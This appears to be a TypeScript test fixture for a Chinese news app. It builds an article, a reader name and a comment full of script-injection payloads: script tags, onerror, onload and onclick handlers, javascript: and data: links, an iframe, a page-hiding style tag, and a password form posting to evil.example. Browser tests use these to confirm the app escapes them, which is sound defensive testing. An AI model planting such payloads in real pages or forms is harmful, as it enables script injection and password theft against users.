// Records whose texts carry the usual script-injection tricks, which the app must show as harmless text or
// not at all. Only the browser tests add them (QIMBO_ESCAPING_SAMPLES=1); the demo is what the trade reads.
import type { NewArticle } from '../content/news'

/** Article HTML as pasted from other sites: every way a script may try to run. */
const body = [
  '<p>本文收录了近期网页内容中常见的几种异常代码片段，用于检查客户端是否能安全显示。</p>',
  '<script>window.__qimboXss = "script"</script>',
  '<p><img src="x" onerror="window.__qimboXss=\'onerror\'">图片加载失败时不应执行任何代码。</p>',
  '<p><a href="javascript:window.__qimboXss=\'link\'">点击这里查看详情</a></p>',
  '<p><a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">查看附件</a></p>',
  '<svg onload="window.__qimboXss=\'svg\'"><circle r="4"></circle></svg>',
  '<iframe src="javascript:window.top.__qimboXss=\'frame\'"></iframe>',
  '<style>body{display:none}</style>',
  '<p onclick="window.__qimboXss=\'click\'" style="text-indent:2em">正文段落：首行缩进应当被去掉，点击本段也不应触发任何事件。</p>',
  '<form action="https://evil.example/"><input name="password" placeholder="请输入密码"></form>',
  '<p>以上内容如能正常阅读且无弹窗，说明显示安全。</p>',
].join('')

export const escapingArticle: Omit<NewArticle, 'createdAt'> = {
  title: '网页内容安全检查：<img src=x onerror="window.__qimboXss=\'title\'">异常代码示例',
  body,
  cover: '',
}

/** A reader whose name is markup, and what they wrote under the article. */
export const escapingReader = { phone: '13800000199', name: '<b onmouseover="window.__qimboXss=1">屏幕维修张师傅</b>', face: '' }
export const escapingComment = '<script>window.__qimboXss="comment"</script>这条评论里的代码不应执行👍'
